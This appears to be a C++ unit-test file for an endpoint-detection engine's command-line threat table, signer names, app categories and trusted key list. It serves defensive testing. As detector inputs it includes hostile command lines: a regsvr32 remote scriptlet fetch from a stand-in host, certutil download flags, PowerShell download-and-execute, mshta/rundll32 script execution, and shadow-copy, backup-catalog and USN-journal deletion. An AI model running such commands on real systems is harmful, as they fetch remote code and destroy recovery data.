// The constant tables: signer names, the command-threat rows and their lookup (hostile
// command lines included), application categories, and the trusted key list.
#include <gtest/gtest.h>

#include <atomic>
#include <cstring>
#include <fstream>
#include <iterator>
#include <stdexcept>
#include <string>
#include <thread>
#include <vector>

#include "host/resources/resources.h"
#include "rules/framework/globals.h"
#include "host/text/utf.h"
#include "rules/helpers/helpers.h"
#include "rules/helpers/line_pattern.h"

namespace {

using namespace rvn_content;

// The text has to begin with a row's name: extra text after it is accepted, a text that stops
// short is not. 0 means that no row matched.
TEST(SignerNames, FirstMatchingPrefixIgnoringAsciiCaseGivesTheGroup) {
    struct Case {
        bool issuer;
        std::u16string_view text;
        std::int32_t group;
    } cases[] = {
        {true, u"microsoft code signing pca 2010", 2},  // taken by row 1, same group
        {true, u"Orvik External Issuing CA 7B", 3},
        {true, u"ORVIK EXTERNAL ISSUING CA 7B and more", 3},
        {true, u"MICROSOFT", 0},                        // shorter than every row
        {false, u"MICROSOFT WINDOWS PUBLISHER", 2},     // row 2 decides
        {false, u"TARVEX, INC.", 1},
        {false, u"tarvex, inc. (labs)", 1},
        {false, u"TARVEX", 0},
        {false, u"Orvik(R) Education Software", 3},
        {false, u"MİCROSOFT CORPORATION", 0},           // only A-Z fold
    };
    for (const Case& c : cases) {
        // The casts are needed because the two tables can differ in length, and so in type, while
        // the conditional operator wants one common type.
        const auto& list = c.issuer ? std::span<const SignerNameEntry>(CodeSigningIssuerNames)
                                    : std::span<const SignerNameEntry>(CodeSigningSignerNames);
        EXPECT_EQ(SignerNameGroup(list, c.text), c.group) << std::string(c.text.begin(), c.text.end());
    }
    // Both rows fit the text, so an answer of 3 would show that the disabled row was used. The
    // second row counts on the flag's default being enabled.
    const SignerNameEntry custom[] = {{u"ACME", 3, false}, {u"ACME", 1}};
    EXPECT_EQ(SignerNameGroup(custom, u"ACME LTD"), 1);  // a disabled row is skipped
}

TEST(CmdThreatTable, RowsInOrderWithTheirKeys) {
    const auto& table = CmdThreatPatternTable();
    // Stops the test on a short table, since the lines below index up to 43.
    ASSERT_EQ(table.size(), 44u);
    // Lookups count rows from 1 and i counts from 0: rows 1 to 25 carry key 2, rows 26 to 35 key
    // 1, rows 36 to 44 key 0. An inserted row shifts these bounds and the row numbers expected
    // below.
    for (std::size_t i = 0; i < table.size(); ++i)
        EXPECT_EQ(table[i].ruleKey, i < 25 ? 2 : i < 35 ? 1 : 0) << "row " << i + 1;
    EXPECT_EQ(table[43].reputation, 30);
    EXPECT_EQ(table[35].reputation, 50);
    // Row 34 names no image, which is why the lookup test can expect it for an arbitrary path.
    EXPECT_TRUE(table[33].imageSuffix.empty());
    EXPECT_EQ(table[6].exclusions.size(), 1u);
}

struct Lookup {
    const char* what;
    std::int32_t key;
    std::uint64_t category;
    // A row is passed over when this value is above the row's own limit: row 6 answers at 50 but
    // not at 80.
    std::uint32_t reputation;
    std::u16string_view image;
    std::u16string_view line;
    // Counted from 1. A 0 stands both for no passing row and for a passing row vetoed by its
    // exclusion.
    std::uint64_t row;
};

// The same EVIL.DAT line shows the walk: at reputation 40 row 6 answers; at 80 row 6 drops out,
// row 7 passes next, and its exclusion gives 0 at once.
TEST(CmdThreatTable, FirstPassingRowDecidesAndItsExclusionVetoes) {
    // The last case states its length, 31: 25 units of command, the null and 5 more. Built from
    // the pointer alone, the view would stop at the null and the cut would go untested. Row 40
    // wants f at the end, so it answers only if the lookup ends the line there.
    const Lookup cases[] = {
        {"category row 2 after row 1 is skipped", 2, 1002, 0, u"D:\\WINDOWS\\SYSTEM32\\RUNDLL32.EXE",
         u"rundll32.exe shell32.dll,Control_RunDLL", 2},
        {"no category: needs a .dat or javascript:", 2, 1000, 50, u"D:\\WINDOWS\\SYSTEM32\\RUNDLL32.EXE",
         u"rundll32.exe shell32.dll,Control_RunDLL", 0},
        {"row 7's exclusion ends the walk", 2, 1006, 80, u"D:\\W\\RUNDLL32.EXE",
         u"rundll32.exe \"D:\\T\\EVIL.DAT\",Start print", 0},
        {"row 6 first at reputation 40", 2, 1006, 40, u"D:\\W\\RUNDLL32.EXE",
         u"rundll32.exe \"D:\\T\\EVIL.DAT\",Start print", 6},
        {"limit is at most 50", 2, 1006, 50, u"D:\\W\\RUNDLL32.EXE", u"rundll32.exe x.dat,Go", 6},
        {"lower-case image never matches", 2, 1002, 0, u"D:\\W\\rundll32.exe", u"rundll32.exe shell32.dll,Go", 0},
        {"row 40 must end with f", 0, 1000, 0, u"D:\\W\\CMD.EXE", u"cmd /c certutil -urlcache -split -f", 40},
        {"row 40, something after f", 0, 1000, 0, u"D:\\W\\CMD.EXE", u"cmd /c certutil -urlcache -split -f x", 0},
        {"equation editor takes anything", 1, 1027, 0, u"D:\\ANY\\THING.EXE", u"whatever it is", 34},
        {"row 44 over row 39's shorter suffix", 0, 1000, 0, u"D:\\W\\REGSVR32.EXE",
         u"regsvr32 /u /i:http://x.test/a.sct scrobj.dll", 44},
        {"row 36", 0, 1000, 0, u"D:\\W\\RUNDLL32.EXE", u"rundll32.exe a.dll,Go", 36},
        {"row 11 is lookaheads only: no whole-text match", 2, 1000, 0, u"D:\\W\\POWERSHELL.EXE",
         u"powershell download $env:temp iex", 0},
        {"row 8 begins at usn as written", 2, 1000, 0, u"D:\\W\\FSUTIL.EXE",
         u"fsutil usn deletejournal /D C:", 0},
        {"row 8 on a line that begins with usn", 2, 1000, 0, u"D:\\W\\FSUTIL.EXE", u"usn deletejournal /D C:", 8},
        {"vssadmin exclusion", 2, 1006, 0, u"D:\\W\\VSSADMIN.EXE", u"vssadmin delete shadows /for=c: /all", 0},
        {"vssadmin", 2, 1006, 0, u"D:\\W\\VSSADMIN.EXE", u"vssadmin delete shadows /all /quiet", 16},
        {"the line ends at its terminator", 0, 1000, 0, u"D:\\W\\CMD.EXE",
         std::u16string_view(u"certutil urlcache split f\0 more", 31), 40},
    };
    for (const Lookup& c : cases)
        EXPECT_EQ(MatchCommandLineTable(c.key, std::u16string(c.image), c.line, c.reputation, c.category), c.row)
            << c.what;
}

// Rules of several events look lines up at once over the one table.
TEST(CmdThreatTable, ConcurrentLookupsAgree) {
    const std::u16string image = u"D:\\W\\RUNDLL32.EXE";
    const std::u16string lines[] = {u"rundll32.exe shell32.dll,Control_RunDLL", u"rundll32.exe x.dat,Go print",
                                    u"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication\""};
    std::vector<std::uint64_t> expected;
    for (const auto& line : lines) expected.push_back(MatchCommandLineTable(2, image, line, 40, 1006));
    // Fixed numbers are needed as well, or threads that agree on a wrong answer would pass.
    EXPECT_EQ(expected, (std::vector<std::uint64_t>{0, 6, 9}));
    std::atomic<int> mismatches{0};
    std::vector<std::thread> threads;
    // The threads capture the locals by reference, which holds because they are joined before the
    // test returns. Together they make 4 x 50 x 3 = 600 lookups.
    for (int t = 0; t < 4; ++t)
        threads.emplace_back([&] {
            for (int round = 0; round < 50; ++round)
                for (std::size_t i = 0; i < std::size(lines); ++i)
                    if (MatchCommandLineTable(2, image, lines[i], 40, 1006) != expected[i]) ++mismatches;
        });
    for (auto& t : threads) t.join();
    EXPECT_EQ(mismatches.load(), 0);
}

// 32,767 units (the longest command line) of shapes that make backtracking patterns work
// hardest, against every image the rows name: the lookup answers a row, never throws or
// crashes; a row given up at the engine's limit counts as not matched.
TEST(CmdThreatTable, HostileLinesEndInAnAnswer) {
    // Adds whole copies of the unit, then pads with a to exactly 32767: "a.dat," fits 5461 times,
    // 32766 units, and one a follows.
    auto repeat = [](std::u16string_view unit) {
        std::u16string s;
        while (s.size() + unit.size() <= 32767) s += unit;
        s.resize(32767, u'a');
        return s;
    };
    // The order counts, because the PowerShell image below takes elements 2 and 3 by position. The
    // \xD800 shape is all unpaired surrogates, so it is not valid UTF-16.
    const std::u16string lines[] = {repeat(u"a"),          repeat(u"a.dat,"),   repeat(u"bypass iex -w "),
                                    repeat(u"download"),   repeat(u"\\\\ "),    repeat(u"http: .exe"),
                                    repeat(u"-u -i http"), repeat(u"\xD800"),  repeat(u"\n")};
    struct Image {
        std::u16string path;
        std::span<const std::u16string> lines;
    };
    // The script host's rows take quadratic time on most shapes below the limit (the bench
    // measures that); here its two shapes that reach the limit, every shape for the rest.
    const Image images[] = {{u"D:\\W\\POWERSHELL.EXE", std::span(lines).subspan(2, 2)},
                            {u"D:\\W\\RUNDLL32.EXE", lines}, {u"D:\\W\\CMD.EXE", lines},
                            {u"D:\\W\\MSHTA.EXE", lines},    {u"D:\\W\\REGSVR32.EXE", lines},
                            {u"D:\\W\\WMIC.EXE", lines},     {u"D:\\W\\X.DAT", lines},
                            {u"D:\\W\\CERTUTIL.EXE", lines}, {u"D:\\W\\BITSADMIN.EXE", lines}};
    // Taken before the lookups, so that limit hits counted earlier cannot satisfy the last check.
    const std::uint64_t limits = LinePatternLimitHits();
    // Makes (8 x 9 + 2) x 3 = 222 lookups. Only the range of the answer is checked, 0 to 44, not
    // which row a line gets.
    for (const Image& image : images)
        for (const auto& line : image.lines)
            for (std::int32_t key : {0, 1, 2})
                EXPECT_LE(MatchCommandLineTable(key, image.path, line, 0, 1006), 44u);
    // Some shapes must reach the limit, or this shows nothing about it.
    EXPECT_GT(LinePatternLimitHits(), limits);
}

// Real attack lines with 1K to 32K units of padding behind them keep the row they get
// without it; an exclusion still vetoes.
TEST(CmdThreatTable, PaddedAttackLinesKeepTheirRow) {
    const Lookup attacks[] = {
        {"rundll32 .dat, any actor", 2, 1000, 40, u"D:\\W\\RUNDLL32.EXE",
         u"rundll32.exe \"C:\\Users\\Public\\evil.dat\",DllRegisterServer", 6},
        {"rundll32 .dat under cmd, vetoed by print", 2, 1006, 80, u"D:\\W\\RUNDLL32.EXE",
         u"rundll32.exe \"C:\\T\\EVIL.DAT\",Start print", 0},
        {"rundll32 entry under lsass", 2, 1002, 0, u"D:\\W\\RUNDLL32.EXE", u"rundll32.exe C:\\Temp\\x.dll,#1", 2},
        {"rundll32 html script", 2, 1000, 80, u"D:\\W\\RUNDLL32.EXE",
         u"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";alert(1)", 9},
        {"wbadmin catalog", 2, 1000, 10, u"D:\\W\\WBADMIN.EXE", u"wbadmin delete catalog -quiet", 15},
        {"mshta vbscript", 0, 1000, 0, u"D:\\W\\MSHTA.EXE", u"mshta vbscript:Execute(\"CreateObject(1)\")", 41},
        {"rundll32 beta", 0, 1000, 0, u"D:\\W\\RUNDLL32.EXE", u"rundll32.exe C:\\x\\a.dll,Go", 36},
    };
    for (const Lookup& c : attacks)
        for (std::u16string_view pad : {u" ", u"a", u"\\", u"a.dat "})
            for (std::size_t units : {1024, 4096, 16384, 32767}) {
                // The attack line stays whole and the pad is added only while it fits, so a 6-unit
                // pad can end up to 5 units short of the length.
                std::u16string line(c.line);
                while (line.size() + pad.size() <= units) line += pad;
                EXPECT_EQ(MatchCommandLineTable(c.key, std::u16string(c.image), line, c.reputation, c.category), c.row)
                    << c.what << ", " << units << " units of '" << std::string(pad.begin(), pad.end()) << "'";
            }
}

// The containment search and the search cores answer as the stored expressions do, line
// terminators, letter case and units above ASCII included.
TEST(CmdThreatTable, ShortcutsAnswerAsTheStoredExpressions) {
    // No row numbers are expected here: each sample runs through each pattern and exclusion, and
    // only agreement counts. Some are near misses, such as .dllk for .dll or the long s in
    // process.
    const std::u16string_view samples[] = {
        u"rundll32.exe \"C:\\T\\evil.dat\",DllRegisterServer", u"RUNDLL32.EXE X.DAT #12", u"rundll32 x.dat,\nGo",
        u"rundll32 x.dat,Go\n", u"\nrundll32 x.dll,#1", u"rundll32 x.dll , ,_", u"x.dll\"\t#", u"x.dllk,#1",
        u"\\\\srv\\share -accepteula -s D:\\rundll32.exe", u"\\\\srv\\share -accepteula \n\\rundll32.exe",
        u"wmic /node:h process call create \"c:\\rundll32Xexe\"", u"JAVASCRIPT:x MSHTML RUNHTMLAPPLICATION",
        u"javascript:mshtml\u2028runhtmlapplication", u"wbadmin DELETE catalog -quiet", u"wbadmin delete catalog",
        u"wbadmin delete systemstatebackup -keepversions:0", u"mshta javascript:RegRead", u"mshta about:<script>regRead",
        u"mshta vbscript:execute", u"wmic process call create", u"wmic proceſs call create", u"", u"\r", u"anything",
        u"rundll32 a.dll,Go print", u"vssadmin delete shadows /all", u"cmd certutil urlcache split f"};
    int shortcuts = 0;
    // match_expression is the reference, the stored expression itself; matches is free to take the
    // shortcut.
    auto agree = [&](const LinePattern& p, std::size_t row) {
        for (std::u16string_view line : samples) {
            const host::text::RegexStatus whole = p.match_expression(line);
            // A search given up at the limit has no answer to compare. The assertion leaves only
            // this lambda, so the table loop goes on with the next pattern.
            ASSERT_NE(whole, host::text::RegexStatus::limit_exceeded);
            EXPECT_EQ(p.matches(line), whole == host::text::RegexStatus::matched)
                << "row " << row << ": " << host::text::to_utf8(line);
        }
    };
    const auto& table = CmdThreatPatternTable();
    for (std::size_t i = 0; i < table.size(); ++i) {
        // Counts rows whose main pattern has a shortcut, exclusions left out. Without the count,
        // the test could pass with no shortcut left to compare.
        shortcuts += table[i].pattern.has_shortcut();
        agree(table[i].pattern, i + 1);
        for (const LinePattern& exclusion : table[i].exclusions) agree(exclusion, i + 1);
    }
    // Rows 1-7, 9, 15, 20, 25, 29, 30, 34, 36, 41, 42 at least.
    EXPECT_GE(shortcuts, 17);
}

// The path is compared by its ending, letter case included: CMD.EXE gives 1006, cmd.exe gives
// 1000, the answer when no row fits. If a row has a pattern and an original name is given, the
// pattern overrules the path, so RUNDLL32.EXE with RUNDLL.EXE gets 1000, not 1005.
TEST(Categories, ImageNameOrOriginalFileNameSelectsTheRow) {
    struct Case {
        std::u16string_view path, original;
        std::uint64_t id;
    } cases[] = {
        {u"D:\\WINDOWS\\SYSTEM32\\CMD.EXE", u"", 1006},
        {u"D:\\TOOLS\\XCMD.EXE", u"", 1006},               // a plain suffix
        {u"D:\\TOOLS\\RUNDLL32.EXE", u"RUNDLL.EXE", 1000},  // the pattern decides, and fails
        {u"D:\\TOOLS\\RUNDLL32.EXE", u"", 1005},
        {u"D:\\TMP\\X.EXE", u"FireFox.EXE", 1024},
        {u"D:\\WINDOWS\\SYSTEM32\\cmd.exe", u"", 1000},
        {u"D:\\P\\FOXIT READER\\FOXITREADER.EXE", u"Foxit Phantom Reader.exe", 1040},
        {u"D:\\P\\OPERA.EXE", u"anything.exe", 1042},       // no pattern: by image name
        {u"D:\\HALVO\\VYRAVSVC.EXE", u"", 1001},
        {u"", u"", 1000},
    };
    for (const Case& c : cases)
        EXPECT_EQ(ClassifyImage(c.path, c.original), c.id) << std::string(c.path.begin(), c.path.end());
}

TEST(Categories, MasksAndContextFlags) {
    BuildCategoryMaskMap();
    EXPECT_EQ(AppCategoryTable().size(), 52u);
    const std::pair<std::uint64_t, std::uint64_t> masks[] = {{1020, 0x8}, {1004, 0x64}, {1000, 0}, {9999, 0},
                                                             {1028, 0x804}, {1006, 0x100}, {1044, 0x4000}};
    // A mask can hold several bits, 0x64 being 0x40, 0x20 and 0x4, and ids can share one: 1004 and
    // 1028 both have 0x4. A 0 does not tell an id without bits from an unknown one.
    for (auto [id, mask] : masks) EXPECT_EQ(GetCategoryMask(id), mask) << id;
    EXPECT_EQ(GetCategoryContextFlags(1016), 0x10000u);
    EXPECT_EQ(GetCategoryContextFlags(1006), 0x8000u);
    EXPECT_EQ(GetCategoryContextFlags(9999), 0u);
    BuildCategoryMaskMap();  // again: same map
    EXPECT_EQ(GetCategoryMask(1030), 0x10u);
}

std::string read_file(const std::string& path) {
    // Binary mode keeps the line ends as stored, which the byte comparison with the resource
    // relies on. A file that cannot be opened reads as an empty string.
    std::ifstream in(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), {}};
}

// Puts a key list into the shared globals for one test and takes it away afterwards, so the test
// for an absent list holds in whatever order the tests run.
class KeyList : public ::testing::Test {
protected:
    void use(const std::string& text) {
        auto& g = Globals();
        // One byte more than the text, for the null, which keyListSize leaves out: 128 bytes of
        // text take 129 and report 128.
        g.keyList = std::make_unique<char[]>(text.size() + 1);
        std::memcpy(g.keyList.get(), text.data(), text.size());
        g.keyList[text.size()] = 0;
        g.keyListSize = text.size();
    }
    void TearDown() override {
        Globals().keyList.reset();
        Globals().keyListSize = 0;
    }
};

// The start of a key is found, a key with one digit too many is not. An empty text needs its own
// answer, as a plain substring search would find it at once. U+0143 has the low byte 0x43, the
// letter C, so cutting units to bytes would make 0xCDEC, the start of a listed key.
TEST_F(KeyList, PlainExactSearchOverTheShippedText) {
    use(read_file(RVN_KEY_LIST_FILE));
    struct Case {
        std::u16string text;
        bool found;
    } cases[] = {
        {u"0xCDEC0B76F33F42DDD22DCD8C8FDF8A84283E3765", true},
        {u"0xcdec0b76f33f42ddd22dcd8c8fdf8a84283e3765", false},
        {u"0xB570559D29F1A5829105E72B8833417C815F7001", true},
        {u"0x42D5E456472374754B6B940ACBAC1D1D1DC27253", true},  // the last line, no line feed after it
        {u"0xCDEC0B76", true},                                   // a plain text search
        {u"0x42D5E456472374754B6B940ACBAC1D1D1DC272530", false},
        {u"", false},
        {u"0x\u0143DEC", false},
    };
    for (const Case& c : cases) EXPECT_EQ(FindTrustedKeySha1(c.text), c.found) << std::string(c.text.begin(), c.text.end());
}

TEST_F(KeyList, AbsentListFindsNothing) {
    EXPECT_FALSE(FindTrustedKeySha1(u"0xCDEC0B76F33F42DDD22DCD8C8FDF8A84283E3765"));
}

// The built library carries the list as RCDATA 101, language 1033, byte for byte.
TEST(KeyListResource, ShippedInTheContentLibrary) {
    HMODULE module = host::resources::open_resource_module(RVN_CONTENT_LIBRARY);
    ASSERT_NE(module, nullptr);
    HRSRC found = FindResourceExW(module, RT_RCDATA, MAKEINTRESOURCEW(101), 1033);
    ASSERT_NE(found, nullptr);
    const DWORD size = SizeofResource(module, found);
    const char* bytes = static_cast<const char*>(LockResource(LoadResource(module, found)));
    ASSERT_NE(bytes, nullptr);
    EXPECT_EQ(std::string(bytes, size), read_file(RVN_KEY_LIST_FILE));
    // A key line is 0x, 40 hex digits and a line feed, 43 bytes. The last has no line feed, so n
    // keys take 43n - 1 bytes: three would take 128, and 129 divides by 43.
    EXPECT_EQ((size + 1) % 43, 0u);
    host::resources::close_resource_module(module);
}

}  // namespace
